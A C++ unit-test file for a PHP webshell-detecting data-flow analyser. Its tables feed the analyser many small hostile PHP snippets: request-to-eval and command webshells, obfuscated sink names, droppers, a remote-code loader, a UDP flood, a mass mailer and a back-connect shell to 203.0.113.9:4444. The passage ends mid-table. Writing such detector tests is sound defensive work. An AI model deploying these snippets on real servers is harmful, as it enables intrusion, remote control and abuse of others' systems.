// The PHP data-flow analysis on small scripts written for these tests: what
// it must prove (black), what is weaker evidence (suspicious) and the shapes
// of legitimate code that must stay clean.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <string>
#include <vector>

#include "flow/flow.h"

namespace qx::flow {
namespace {

// One row of a PHP table. Unlike FlowCase it has no path, as Check always analyses as PHP, and no
// line, which FindingNamesSourceSinkAndLine checks separately. Rows are written as plain brace
// lists, so the field order is part of each table.
struct Case {
  // Free text shown when a row fails. It never becomes a GoogleTest test name, so blanks and
  // punctuation are allowed here, unlike in FlowCase.
  const char* name;
  // A C string, so the script ends at its first zero byte and a row cannot test one that holds
  // such a byte. Bytes from 0x80 up are fine and some rows use them on purpose.
  const char* code;
  // Compared for equality, so kBlack where kSuspicious is wanted fails just as a missed flow does.
  // The tables pin the grade and not just the fact that something was found.
  Strength want;
  // Compared as a whole name, where FlowCase's rule_part needs only a piece. Rows that stop after
  // the strength leave it null and accept whichever rule gave the verdict; set it where a right
  // grade for the wrong reason would matter.
  const char* rule = nullptr;  // expected rule when not null
};

// Puts the details of a finding on one line for failure messages. The strength is left out because
// the failing comparison prints it already. GoogleTest evaluates what is streamed after an
// assertion only when the assertion fails, so passing rows never build this string.
std::string Describe(const Finding& f) {
  return "rule=" + f.rule + " source=" + f.source + " sink=" + f.sink + " line=" + std::to_string(f.line);
}

// Calls Analyze directly and never asks WorthParsing, so a row shows what the analysis itself
// concludes. A row that passes here could still be dropped by the gate in a caller that asks it
// first, as CheckFlowCase does; that is why several tests below add their own WorthParsing checks
// after the table.
void Check(const std::vector<Case>& cases) {
  for (const Case& c : cases) {
    // All rows fail at the same source lines below, so without this trace a failure would not tell
    // which script caused it. The trace lasts for one pass of the loop and is gone before the next
    // row.
    SCOPED_TRACE(c.name);
    // One analysis serves both comparisons, so strength and rule are known to come from the same
    // run.
    const Finding f = Analyze(Language::kPhp, c.code);
    // EXPECT and not ASSERT: a wrong row is recorded and the loop goes on, so one run shows all
    // the rows a change has broken.
    EXPECT_EQ(f.strength, c.want) << Describe(f);
    // The test for null has to come first, since comparing a std::string with a null pointer is
    // undefined behaviour.
    if (c.rule != nullptr) {
      EXPECT_EQ(f.rule, c.rule) << Describe(f);
    }
  }
}

TEST(PhpFlow, RequestDataReachingASinkIsBlack) {
  // Some rows fix an order of events. In "reference" $r is bound to $x before $x is filled, so a
  // later assignment must show through the earlier alias. In the row with run('off') the one call
  // returns before the eval, and the verdict must still be black: what the constants of one call
  // settle must not hide the rest of the function. The row "write then include" needs the analysis
  // to know that both statements name the same file, here through $f holding '/tmp/x.php'.
  Check({
      {"eval of a parameter", "<?php eval($_POST['c']);", Strength::kBlack, "flow_php_request_to_eval"},
      // PHP takes any byte from 0x80 up as a letter of a name, UTF-8 or not.
      {"a function named in bytes that are not UTF-8",
       "<?php function r\x84\xb7"
       "n($x) { return $x; } system(r\x84\xb7"
       "n($_GET['c']));",
       Strength::kBlack, "flow_php_request_to_command"},
      {"a request key in UTF-8 letters", "<?php eval($_POST['\xe5\xaf\x86']);", Strength::kBlack,
       "flow_php_request_to_eval"},
      {"a sink past a test the call's constants settle",
       "<?php function run($m) { if ($m == 'off') return 0; eval($_POST['x']); } run('off');", Strength::kBlack,
       "flow_php_request_to_eval"},
      {"assert through a variable", "<?php $a = $_REQUEST['x']; $b = $a; assert($b);", Strength::kBlack},
      {"command through interpolation", "<?php $c = $_GET['c']; system(\"ls $c\");", Strength::kBlack,
       "flow_php_request_to_command"},
      {"backticks", "<?=`$_GET[x]`?>", Strength::kBlack, "flow_php_request_to_command"},
      {"cookie through base64", "<?php $p = base64_decode($_COOKIE['p']); @eval($p);", Strength::kBlack},
      {"header via getenv", "<?php passthru(getenv('HTTP_X_CMD'));", Strength::kBlack},
      {"server request header", "<?php shell_exec($_SERVER['HTTP_USER_AGENT']);", Strength::kBlack},
      {"php://input", "<?php $d = file_get_contents('php://input'); eval($d);", Strength::kBlack},
      {"old long names", "<?php eval($HTTP_POST_VARS['z']);", Strength::kBlack},
      {"$GLOBALS alias", "<?php eval($GLOBALS['_POST']['z']);", Strength::kBlack},
      {"array and foreach", "<?php $a = array('k' => $_POST['a']); foreach ($a as $v) { eval($v); }",
       Strength::kBlack},
      {"array_merge then element", "<?php $m = array_merge(array(), $_GET); eval($m['q']);", Strength::kBlack},
      {"reference", "<?php $r = &$x; $x = $_POST['a']; eval($r);", Strength::kBlack},
      {"object property", "<?php class K { public $c; function run() { eval($this->c); } }\n"
                          "$k = new K; $k->c = $_POST['c']; $k->run();",
       Strength::kBlack},
      {"writer to a request-named file under the script's directory",
       "<?php $p = dirname(__FILE__) . '/' . $_POST['f']; $h = fopen($p, 'w');\n"
       "$o = ''; $t = $_POST['d']; for ($i = 0; $i < strlen($t); $i += 2) $o .= chr(hexdec(substr($t, $i, 2)));\n"
       "fwrite($h, $o);",
       Strength::kBlack, "flow_php_request_file_write"},
      {"invokable object as the callback",
       "<?php class Runner { public function __invoke($p) { eval($p . ''); } }\n"
       "$d = explode('|', base64_decode(file_get_contents('php://input')));\n"
       "@call_user_func(new Runner(), $d[1]);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"request key called with its value", "<?php foreach ($_POST as $k => $v) { $k($v); }", Strength::kBlack,
       "flow_php_request_callable"},
      {"superglobal named in a literal list, keys spread into variables",
       "<?php foreach (array('_POST') as $n) { foreach ($$n as $k => $v) { $$k = $v; } }\n$f = $k; $f($v);",
       Strength::kBlack, "flow_php_request_callable"},
      {"list destructuring", "<?php list($a, $b) = array($_GET['a'], 1); exec($a);", Strength::kBlack},
      {"return of a user function", "<?php function g() { return $_POST['x']; } eval(g());", Strength::kBlack},
      {"parameter of a user function", "<?php function run($c) { system($c); } run($_GET['c']);",
       Strength::kBlack},
      {"closure callback", "<?php array_map(function ($x) { eval($x); }, $_POST);", Strength::kBlack},
      {"extract then variable", "<?php extract($_REQUEST); eval($code);", Strength::kBlack},
      {"variable-variables", "<?php foreach ($_POST as $k => $v) { $$k = $v; } assert($payload);",
       Strength::kBlack},
      {"preg_replace /e", "<?php preg_replace('/.*/e', $_POST['r'], '');", Strength::kBlack},
      {"create_function body", "<?php $f = create_function('', $_POST['b']); $f();", Strength::kBlack},
      {"include of a request path", "<?php include($_GET['page']);", Strength::kBlack,
       "flow_php_request_include"},
      {"write then include",
       "<?php $f = '/tmp/x.php'; file_put_contents($f, $_POST['code']); include $f;", Strength::kBlack,
       "flow_php_write_then_include"},
      {"file write, request path and content", "<?php file_put_contents($_POST['f'], $_POST['d']);",
       Strength::kBlack, "flow_php_request_file_write"},
      {"uploader to a request path",
       "<?php copy($_FILES['f']['tmp_name'], $_POST['to']);", Strength::kBlack, "flow_php_request_upload"},
      {"request-named function", "<?php $_GET['f']($_GET['a']);", Strength::kBlack,
       "flow_php_request_callable"},
      {"call_user_func with a request callable", "<?php call_user_func($_REQUEST['f'], 'id');",
       Strength::kBlack, "flow_php_request_callable"},
      {"spread into usort", "<?php usort(...$_GET);", Strength::kBlack},
      {"ReflectionFunction", "<?php $r = new ReflectionFunction('system'); $r->invoke($_GET['c']);",
       Strength::kBlack},
      {"output callback", "<?php ob_start('assert'); echo $_POST['x']; ob_end_flush();", Strength::kBlack},
      {"SQLite function named by the request",
       "<?php $f = $_REQUEST['f']; $db = new SQLite3(':memory:'); $db->createFunction('g', $f);\n"
       "$s = $db->prepare('SELECT g(?)'); $s->bindValue(1, $_REQUEST['a']); $s->execute();",
       Strength::kBlack, "flow_php_request_callable"},
      {"PDO SQLite function named by the request",
       "<?php $db = new PDO('sqlite::memory:'); $db->sqliteCreateFunction('g', $_COOKIE['f'], 1);",
       Strength::kBlack, "flow_php_request_callable"},
      {"filter iterator callback",
       "<?php $it = new CallbackFilterIterator(new ArrayIterator(array($_POST['c'])), 'assert');\n"
       "foreach ($it as $x) {}",
       Strength::kBlack},
      {"ArrayObject sorted by a code sink",
       "<?php $a = new ArrayObject(array('x', $_REQUEST['p'])); $a->uasort('assert');", Strength::kBlack,
       "flow_php_request_to_eval"},
      {"YAML tag callback", "<?php $t = $_GET['t']; $y = \"a: !{$t} x\";\n"
                            "yaml_parse($y, 0, $n, array('!' . $t => 'assert'));",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"stylesheet calling assert", "<?php $x = '<x:value-of select=\"php:function(\\'assert\\', string(.))\"/>';\n"
                                    "$p = new XSLTProcessor(); $p->registerPHPFunctions(); $p->importStyleSheet($x);",
       Strength::kBlack, "flow_php_xslt_code"},
      {"truncated file", "<?php if (isset($_POST['x'])) { eval($_POST['x']); } else { echo '<div class=\"",
       Strength::kBlack},
      {"html around code", "<html><body><?php system($_GET['c']); ?></body></html>", Strength::kBlack},
      {"fragment without a tag", "@eval($_POST['c']);", Strength::kBlack},
      {"object rebuilt from the request runs its destructor",
       "<?php class Job { public $body = ''; function __destruct() { eval($this->body); } }\n"
       "unserialize($_COOKIE['j']);", Strength::kBlack},
      {"request field given a default under a condition",
       "<?php if (empty($_POST['cmd'])) { $_POST['cmd'] = 'id'; }\npassthru($_POST['cmd']);", Strength::kBlack},
  });
}

// With PHP's old register_globals setting, a submitted field named command arrives as the global
// $command. These scripts read no superglobal, so the one hint of a source is the field name in
// the HTML, whether it stands outside the PHP tags or in text the page echoes.
TEST(PhpFlow, FormFieldsArriveAsGlobalsUnderRegisterGlobals) {
  // The pairs fix the scope rules. An unset global with a field's name counts as request data, but
  // an assignment before the sink ends that: $command = 'uptime' gives kNone. A function's own
  // $cmd is a different variable, so setting it leaves the global open to the form, while setting
  // it after a global statement in a called function does not. Treating all variables of one name
  // alike would break one side or the other.
  Check({
      {"command field run", "<form method=\"post\"><input type=\"text\" name=\"command\"></form>\n"
                            "<?php if (!empty($command)) { if ($command == 'ls') $command .= ' -F'; system($command); }",
       Strength::kBlack, "flow_php_request_to_command"},
      {"field echoed by the page's own code", "<?php echo \"<textarea name='code'></textarea>\"; eval($code);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"field name given a value first", "<input name=\"command\">\n<?php $command = 'uptime'; system($command);",
       Strength::kNone},
      {"field read inside a function, not a global there",
       "<input name=\"cmd\">\n<?php function run() { system($cmd); }", Strength::kNone},
      {"a function's local of the field's name leaves the global unset",
       "<input name=\"cmd\">\n<?php function help() { $cmd = 'ls'; return $cmd; }\nif ($cmd) system($cmd);",
       Strength::kBlack, "flow_php_request_to_command"},
      {"a function that sets the global of the field's name",
       "<input name=\"cmd\">\n<?php function init() { global $cmd; $cmd = 'uptime'; }\ninit(); system($cmd);",
       Strength::kNone},
  });
  // The script names no request variable, so a gate that looked just for superglobals would turn
  // it away and the rows above would never matter to a caller that asks first. The input's name
  // must count as a source together with the call that uses it.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"c\"><?php system($c);"));
}

// The verdict depends on who decides the stored file's name, and above all its extension. It also
// covers a script file filled from a remote address, which ends the same way without an upload.
TEST(PhpFlow, UploadsThatLetTheClientPlaceAScript) {
  // Four steps for an upload: a fixed name ending in .php is black, the client's name unchecked
  // under images/ is suspicious, and the same name after a test of its extension is clean, as is
  // an md5 name with '.jpg' added. In the third row the check ends in exit when it fails, so the
  // move is reached only by names that passed. Losing sight of that exit would raise the row to
  // the second one's verdict.
  Check({
      {"upload stored as a script", "<input name=\"userfile\" type=\"file\">\n"
                                    "<?php move_uploaded_file($userfile, 'entry.php');",
       Strength::kBlack, "flow_php_upload_to_script"},
      {"client's name under a fixed folder, type unchecked",
       "<?php $n = $_FILES['f']['name']; move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
       Strength::kSuspicious, "flow_php_upload_client_name"},
      {"client's name with its extension checked",
       "<?php $n = $_FILES['f']['name']; if (!in_array(strtolower(pathinfo($n, PATHINFO_EXTENSION)), $ok)) exit;\n"
       "move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
       Strength::kNone},
      {"server's own name with a fixed extension",
       "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . md5($_FILES['f']['name']) . '.jpg');",
       Strength::kNone},
      {"remote file copied into a script", "<?php echo copy('http://example.test/s.txt', 'cache.php');",
       Strength::kBlack, "flow_php_remote_dropper"},
  });
  // No request data occurs here at all. The literal address as the origin of a copy must open the
  // gate by itself, or the last row above would go unseen.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php echo copy('http://example.test/s.txt', 'cache.php');"));
  // The source is a form field of type file and its variable $f, without $_FILES, so the gate has
  // to connect the HTML part with the call.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"f\" type=\"file\"><?php move_uploaded_file($f, 'a.php');"));
  // A licence header's address and a copy far below it: no reason to parse.
  EXPECT_FALSE(WorthParsing(Language::kPhp, "<?php\n// see https://example.test/licence\n" +
                                                std::string(600, ' ') + "\ncopy($from, $to);"));
}

// The source is what a peer sends over a socket the script opened, not the request. The proof
// needs two halves, the read from the connection and a command sink that gets the text read, and
// the last row shows that having both in one script is not enough.
TEST(PhpFlow, CommandsReadFromAConnectionAreABackConnectShell) {
  // In the first row the line travels from fgets through trim into shell_exec, and the answer goes
  // back over the same socket. The clean row reads from a socket and also calls exec, but exec
  // gets a constant command; the bytes received end up in echo and in a file. Reporting the mere
  // presence of a socket and a command would fail there.
  Check({
      {"connect back and run what arrives",
       "<?php $s = fsockopen('203.0.113.9', 4444);\nwhile ($c = fgets($s, 1024)) { fwrite($s, shell_exec(trim($c))); }",
       Strength::kBlack, "flow_php_socket_command"},
      {"socket extension, proc_open", "<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
                                      "socket_connect($s, $host, $port); $cmd = socket_read($s, 2048);\n"
                                      "$p = proc_open($cmd, $spec, $pipes);",
       Strength::kBlack, "flow_php_socket_command"},
      // An HTTP client: what the peer sends is printed and saved, never run.
      {"page fetched over a socket", "<?php $s = fsockopen('example.test', 80); fwrite($s, \"GET / HTTP/1.0\\r\\n\\r\\n\");\n"
                                     "$b = ''; while (!feof($s)) { $b .= fgets($s, 1024); } echo $b;\n"
                                     "file_put_contents('/tmp/page.html', $b); exec('gzip /tmp/page.html');",
       Strength::kNone},
  });
  // Host and data are both unknown to the gate here: $h has no value in the script and no
  // superglobal appears. The opened connection has to stand in for the source.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php $s = fsockopen($h, 80); system(fgets($s));"));
}

// Code that comes from a literal address and is run as served is black although the visitor's
// request plays no part. The address being fixed in the script does not make the text it returns
// known.
TEST(PhpFlow, CodeFetchedFromAFixedAddressAndRunIsBlack) {
  // Trimming and decoding keep the fetched text whole, so the second row stays black. Cutting a
  // piece out does not: field($u, 4) splits at '|' and returns the element at index 4, the fifth
  // piece, and that row must be kNone. The piece is taken inside a helper function, so the
  // difference has to survive the return from field to eval.
  Check({
      {"loader polling an address", "<?php $u = 'http://example.test/x.txt';\n"
                                    "while ($code = file_get_contents($u)) { @eval($code); sleep(5); }",
       Strength::kBlack, "flow_php_remote_code"},
      {"fetched, trimmed and decoded", "<?php $c = curl_init('https://example.test/p');\n"
                                       "$b = trim(curl_exec($c)); assert(base64_decode($b));",
       Strength::kBlack, "flow_php_remote_code"},
      // An installer that runs one field of its vendor's update notice: not the fetched text as served.
      {"a piece cut out of a fetched text", "<?php function field($s, $i) { $p = explode('|', $s); return $p[$i]; }\n"
                                            "$u = file_get_contents('http://example.test/update.txt');\n"
                                            "eval(field($u, 4));",
       Strength::kNone},
  });
  // The smallest form of such a loader: one literal address, one fetch, one eval, with neither a
  // request variable nor a decoder for the gate to hold on to.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php eval(file_get_contents('http://example.test/1.txt'));"));
}

// The function or variable name is not written out in these scripts but results from operations on
// constants. The analysis must work out the value before it can know that $f(...) is a sink or
// that ${$n} is a superglobal, so a folding step that gives up shows as a lower grade.
TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
  // A few values traced: 'sys' . 'tem' gives system; '#' ^ 'B' is 0x23 ^ 0x42 = 0x61, the letter
  // a, put before 'ssert'; 'pxssthru' gives p, then a, then the text from offset 2, so passthru.
  // In the row about an offset past the end the joined table has seven characters, offsets 0 to 6,
  // and $t[7] must read as empty instead of making the whole name unknown. Rows with a partly
  // known name, such as 'ass' . $_GET['b'], have their own rule, as the request supplies the rest.
  Check({
      {"concatenation", "<?php $f = 'sys' . 'tem'; $f($_GET['c']);", Strength::kBlack},
      {"chr sequence", "<?php $f = chr(97).chr(115).chr(115).chr(101).chr(114).chr(116); $f($_POST['x']);",
       Strength::kBlack},
      {"strrev", "<?php $f = strrev('tressa'); $f($_POST['x']);", Strength::kBlack},
      {"str_rot13", "<?php $f = str_rot13('nffreg'); $f($_POST['x']);", Strength::kBlack},
      {"base64 of a literal", "<?php $f = base64_decode('c3lzdGVt'); $f($_GET['c']);", Strength::kBlack},
      {"hex escapes", "<?php $f = \"\\x73\\x79\\x73\\x74\\x65\\x6d\"; $f($_GET['c']);", Strength::kBlack},
      {"xor of two literals", "<?php $f = ('#' ^ 'B') . 'ssert'; $f($_POST['x']);", Strength::kBlack},
      {"character table", "<?php $t = 'abcdefghijklmnopqrstuvwxyz'; $f = $t[0].$t[18].$t[18].$t[4].$t[17].$t[19];"
                          " $f($_POST['x']);",
       Strength::kBlack},
      {"offset past the end of a table reads empty",
       "<?php $t = 'YXNz' . 'ert'; $f = base64_decode($t[0] . $t[1] . $t[2] . $t[3]) . $t[4] . $t[5] . $t[6] . $t[7];"
       " $f($_POST['x']);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"request array kept in ${\"GLOBALS\"} under a name from a table",
       "<?php ${\"\\x47LOBALS\"}['t'] = 'pq';\n$GLOBALS[$GLOBALS['t'][0]] = $_COOKIE;\n"
       "function dec($d, $k) { $o = ''; for ($i = 0; $i < strlen($d); $i++) $o .= chr(ord($d[$i]) ^ ord($k[0]));"
       " return $o; }\n"
       "foreach ($GLOBALS[$GLOBALS['t'][0]] as $k => $v) { $p = $v; }\n"
       "$p = unserialize(dec(base64_decode($p), 'k')); eval($p['c']);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"name completed through a by-reference parameter",
       "<?php function grow(&$v) { $v = $v . 'rt'; }\n$a = 'asse'; grow($a); $a($_GET['c']);", Strength::kBlack,
       "flow_php_request_to_eval"},
      {"superglobal named from a character table",
       "<?php $t = 'st_op'; $n = strtoupper($t[2] . $t[4] . $t[3] . $t[0] . $t[1]); eval(${$n}['k']);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"implode of a literal array", "<?php $f = implode('', array('as', 'se', 'rt')); $f($_POST['x']);",
       Strength::kBlack},
      {"str_replace", "<?php $f = str_replace('x', '', 'axsxsxexrxt'); $f($_POST['x']);", Strength::kBlack},
      {"superglobal name built", "<?php $n = '_PO' . 'ST'; eval(${$n}['c']);", Strength::kBlack},
      {"superglobal name built piece by piece",
       "<?php $n = ('#' ^ '|');\n$n .= ('.' ^ '~');\n$n .= 'OST';\neval(${$n}['c']);", Strength::kBlack},
      {"define()d name", "<?php define('F', 'assert'); $f = F; $f($_POST['x']);", Strength::kBlack},
      {"eval of encoded code",
       // eval(base64 of "eval($_POST['c']);")
       "<?php eval(base64_decode('ZXZhbCgkX1BPU1RbJ2MnXSk7'));", Strength::kBlack},
      {"eval of deflated code",
       // gzdeflate("system($_GET['c']);") in base64
       "<?php eval(gzinflate(base64_decode('K64sLknN1VCJd3cNiVZPVo/VtAYA')));", Strength::kBlack},
      {"request matched into a created function",
       "<?php preg_replace_callback('/.+/', create_function('$m', 'return assert($m[0]);'), $_REQUEST['p']);",
       Strength::kBlack, "flow_php_request_to_eval"},
      {"created function as a filter callback",
       "<?php $it = new CallbackFilterIterator(new ArrayIterator(array($_POST['c'])), create_function('$v', 'system($v);'));\n"
       "foreach ($it as $x) {}",
       Strength::kBlack},
      {"request completes a runner's name",
       "<?php $q = $_POST['a']; $p = 'ass'; $f = $p . $_GET['b']; $f($q);", Strength::kBlack,
       "flow_php_request_completes_callable"},
      {"request supplies a runner's first letters",
       "<?php array_intersect_ukey(array($_REQUEST['k'] => 1), array(1), $_COOKIE['d'] . 'ert');", Strength::kBlack,
       "flow_php_request_completes_callable"},
      {"callee a parenthesised built name",
       "<?php $n = 'pxssthru'; (substr($n, 0, 1) . 'a' . substr($n, 2))($_GET['c']);", Strength::kBlack,
       "flow_php_request_to_command"},
      {"fixed /e replacement whose code reads request data",
       "<?php $v = $_POST['q']; preg_replace('/x/e', '@' . str_rot13('riny') . '($v)', 'x');", Strength::kBlack,
       "flow_php_request_to_eval"},
      {"and of two literals", "<?php $f = 's{svgo' & 'w}wtem'; $f($_POST['x']);", Strength::kBlack},
      {"bareword xored with a literal", "<?php $f = '18<7' ^ PKOR; $f .= 'rt'; $f($_POST['x']);", Strength::kBlack},
      {"superglobal reached through a variable variable, indexed by a bareword",
       "<?php $_ = ('.' ^ 'q') . 'GET'; ${$_}[_](${$_}[__]);", Strength::kBlack, "flow_php_request_callable"},
      {"remote code saved as a script",
       "<?php function fetch($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }\n"
       "$h = fopen($_SERVER['DOCUMENT_ROOT'] . '/helper.php', 'w'); fwrite($h, fetch('https://example.invalid/a'));",
       Strength::kBlack, "flow_php_remote_dropper"},
      {"dropper writing a shell",
       "<?php file_put_contents('x.php', '<?php eval($_POST[1]); ?>');", Strength::kBlack,
       "flow_php_writes_shell"},
  });
}

// These scripts show a shape seen in shells and abuse tools, but a link of the proof is missing:
// the decoded code is unknown or shows no flow of its own, the called name cannot be worked out,
// or the action is one that file managers and scanners also perform. They must neither vanish nor
// rise to black.
TEST(PhpFlow, WeakerEvidenceIsSuspicious) {
  // Compare with the black rows: $_GET['f']($_GET['a']) lets the request choose both function and
  // argument, while $f() here leaves it the function alone. An eval of base64_decode($blob) is
  // suspicious because $blob has no known origin; the same call on a literal whose decoded code
  // reads $_POST is black. The mail row needs both the addresses and the text from the request;
  // with a fixed address it belongs to the clean table below.
  Check({
      {"request callable without arguments", "<?php $f = $_GET['f']; $f();", Strength::kSuspicious},
      {"eval of code decoded from unknown data", "<?php eval(base64_decode($blob));", Strength::kSuspicious,
       "flow_php_obfuscated_eval"},
      // gzdeflate('echo "hello";'): unpacked code that shows no flow of its own
      // A loader reading its own file: names in a table filled by a decoder
      // whose second argument picks the mode (here `~`, the key empty).
      {"a self-reading loader with a decoded name table",
       "<?php define('SELF', __FILE__); global $t;\n"
       "function un($s, $k = '') { if (empty($s)) return ''; $s = base64_decode($s); if ($k == '') return ~$s;\n"
       "  $k = $GLOBALS['t']['pad']($k, strlen($s), $k); return $k ^ $s; }\n"
       "$t['pad'] = 'str_pad'; $t['rd'] = un('mZaTmqCYmougnJCRi5qRi4w=', ''); $t['b'] = un('nZ6MmsnLoJuanJCbmg==', "
       "'');\n"
       "$t['z'] = un('mIWWkZmTnoua', '');\n"
       "$v = $GLOBALS['t']['rd'](SELF); $v = substr($v, 700); $v = $GLOBALS['t']['z']($GLOBALS['t']['b']($v));\n"
       "return(eval($v));",
       Strength::kSuspicious, "flow_php_obfuscated_eval"},
      {"the same loader with its names in bytes that are not UTF-8",
       "<?php define('S\xf7', __FILE__); function u\x84($s) { $s = base64_decode($s); return ~$s; }\n"
       "$t\x93['r'] = u\x84('mZaTmqCYmougnJCRi5qRi4w='); $t\x93['b'] = u\x84('nZ6MmsnLoJuanJCbmg==');\n"
       "eval($t\x93['b'](substr($t\x93['r'](S\xf7), 500)));",
       Strength::kSuspicious, "flow_php_obfuscated_eval"},
      {"eval of code unpacked from a literal", "<?php eval(gzinflate(base64_decode('S03OyFdQykjNyclXsgYA')));",
       Strength::kSuspicious, "flow_php_obfuscated_eval"},
      {"eval of a decoder named in escapes",
       "<?php $d = \"\\x62ase64_decode\"; @eval($d('JHggPSAxICsgMjsgZWNobyAkeDs='));", Strength::kSuspicious,
       "flow_php_obfuscated_eval"},
      {"request data to a name built at run time", "<?php $n = str_replace('-', '', $cfg); $n($_POST['x']);",
       Strength::kSuspicious, "flow_php_obfuscated_call"},
      {"request data to a name appended to in a loop",
       "<?php $p = array('a', 's', 's', 'e', 'r', 't'); $f = '';\n"
       "for ($i = 0; $i < count($p); $i++) { $f .= $f . $p[$i]; }\n$f($_REQUEST['c']);",
       Strength::kSuspicious, "flow_php_obfuscated_call"},
      {"code cut out of a class's doc comment",
       "<?php\n/** run: $x = 1; */\nclass T {}\n$r = new ReflectionClass('T');\n"
       "$c = $r->getDocComment(); eval(substr($c, strpos($c, 'run:') + 4, 8));",
       Strength::kSuspicious, "flow_php_obfuscated_eval"},
      {"a file manager deletes the path the request names",
       "<?php $f = $_POST['path']; if (isset($_POST['del'])) unlink($f);", Strength::kSuspicious,
       "flow_php_request_file_op"},
      {"a file manager re-modes the path the request names",
       "<?php if ($_GET['act'] == 'chmod') { chmod($_GET['f'], octdec($_GET['mode'])); }", Strength::kSuspicious,
       "flow_php_request_file_op"},
      {"a download page sends back any path the request names",
       "<?php function send($p) { header('Content-Type: application/download'); readfile($p); } "
       "send($_REQUEST['file']);",
       Strength::kSuspicious, "flow_php_request_file_op"},
      {"a port scanner connects to the host the request names",
       "<?php $h = $_GET['host']; for ($p = 1; $p < 1024; $p++) { $s = @fsockopen($h, $p, $e, $m, 1); if ($s) echo $p; "
       "}",
       Strength::kSuspicious, "flow_php_request_peer"},
      {"a flood sends packets to the host the request names",
       "<?php $s = socket_create(AF_INET, SOCK_DGRAM, SOL_UDP); socket_connect($s, $_POST['ip'], 80); "
       "while (1) socket_write($s, str_repeat('X', 1024));",
       Strength::kSuspicious, "flow_php_request_peer"},
      {"mail to request-named addresses with request text",
       "<?php $to = explode(\"\\n\", $_POST['list']); foreach ($to as $a) { mail($a, $_POST['s'], $_POST['b']); }",
       Strength::kSuspicious, "flow_php_request_mailer"},
      {"request data to a name spelt from fixed and unknown pieces",
       "<?php $n = substr($seed, 3, 1) . chr(115) . chr(115); $n($_GET['a']);", Strength::kSuspicious,
       "flow_php_obfuscated_call"},
  });
}

// Guards against false alarms. Many of these scripts differ from a reported one by a single
// restraint, so a change that makes the analysis catch more should be run against this table
// before anything else. Some rows give no rule because kNone has none to name.
TEST(PhpFlow, LegitimateShapesStayClean) {
  // Each restraint needs to be understood where it stands: basename and realpath limit which file
  // is reached, escapeshellarg keeps a value to one argument, (int) leaves a number, and a fixed
  // prefix or ending such as 'handle_' or '.txt' narrows what a request can name. In "SQLite
  // function the code names" the callback is a literal and the request only supplies a bound
  // value, while the black rows take the callback itself from the request. The row with sink names
  // in comments and strings has no call at all.
  Check({
      {"ArrayObject sorted by a comparison", "<?php $a = new ArrayObject($_POST['rows']); $a->uasort('strcmp');",
       Strength::kNone},
      {"stylesheet calling a formatter",
       "<?php $x = 'php:function(\"ucfirst\", string(.))';\n"
       "$p = new XSLTProcessor(); $p->registerPHPFunctions();",
       Strength::kNone},
      {"by-reference parameter given a harmless name",
       "<?php function pick(&$f) { $f = 'trim'; }\n"
       "$g = 'x'; pick($g); echo $g($_GET['q']);",
       Strength::kNone},
      {"configured callback read from a table with a built path beside it",
       "<?php $GLOBALS['cfg'] = array('js' => $root . '/app.js');\n"
       "function fail() { $cb = $GLOBALS['cfg']['callback']; $cb($_POST['token']); }",
       Strength::kNone},
      {"a deletion confined to one directory by basename",
       "<?php $f = __DIR__ . '/cache/' . basename($_POST['name']); if (is_file($f)) unlink($f);", Strength::kNone},
      {"a helper whose mode argument picks a harmless name",
       "<?php function pick($m) { if ($m == 'safe') return 'trim'; return $GLOBALS['handler']; }\n"
       "$f = pick('safe'); echo $f($_GET['q']);",
       Strength::kNone},
      {"an encoder's table kept in a request array under a key no form sends",
       "<?php define('K', \"\x8b\xd0\"); $_GET[K] = explode('|', 'strlen|trim');\n"
       "function ip() { $t = &$_GET{\"\x92\"}; return $t[0]($t[1]); } echo ip();",
       Strength::kNone},
      {"a download confined by realpath", "<?php $p = realpath($_GET['file']); readfile($p);", Strength::kNone},
      {"a file manager inside an application's own framework",
       "<?php namespace App\\Files; class Manager { function del() { unlink($_POST['path']); } }", Strength::kNone},
      {"a connection to a configured host",
       "<?php $s = fsockopen($config['smtp_host'], 25); fwrite($s, $_POST['msg']);", Strength::kNone},
      {"contact form to a fixed address", "<?php mail('office@example.test', $_POST['subject'], $_POST['text']);",
       Strength::kNone},
      {"eval of a plain literal", "<?php eval('$x = 1 + 2; echo $x;');", Strength::kNone},
      {"created function that only formats",
       "<?php usort($rows, create_function('$a,$b', 'return strcmp($a[0], $b[0]);'));", Strength::kNone},
      {"dispatch to handlers named by the request",
       "<?php $h = 'handle_' . $_GET['a']; if (function_exists($h)) $h($_POST);", Strength::kNone},
      {"unserialized object whose methods run nothing",
       "<?php class Cart { public $items = array(); function __wakeup() { $this->n = count($this->items); } }\n"
       "$c = unserialize($_COOKIE['cart']);",
       Strength::kNone},
      {"SQLite function the code names",
       "<?php $db = new SQLite3('x.db'); $db->createFunction('regexp', 'preg_match', 2);\n"
       "$s = $db->prepare('SELECT * FROM t WHERE a REGEXP ?'); $s->bindValue(1, $_GET['q']); $s->execute();",
       Strength::kNone},
      {"filter iterator with a closure",
       "<?php $it = new CallbackFilterIterator(new ArrayIterator($_GET), function ($v) { return $v !== ''; });",
       Strength::kNone},
      {"controller dispatch", "<?php class C { function run() { $a = $_GET['action']; $this->$a(); } }",
       Strength::kNone},
      {"method callable picked by the request",
       "<?php $m = $_GET['m']; call_user_func_array(array($this, $m), array($_POST));", Strength::kNone},
      {"variable function bound to a literal", "<?php $f = 'htmlspecialchars'; echo $f($_GET['q']);", Strength::kNone},
      {"request spread into an ordinary function", "<?php function save(...$a) {} save(...$_REQUEST);",
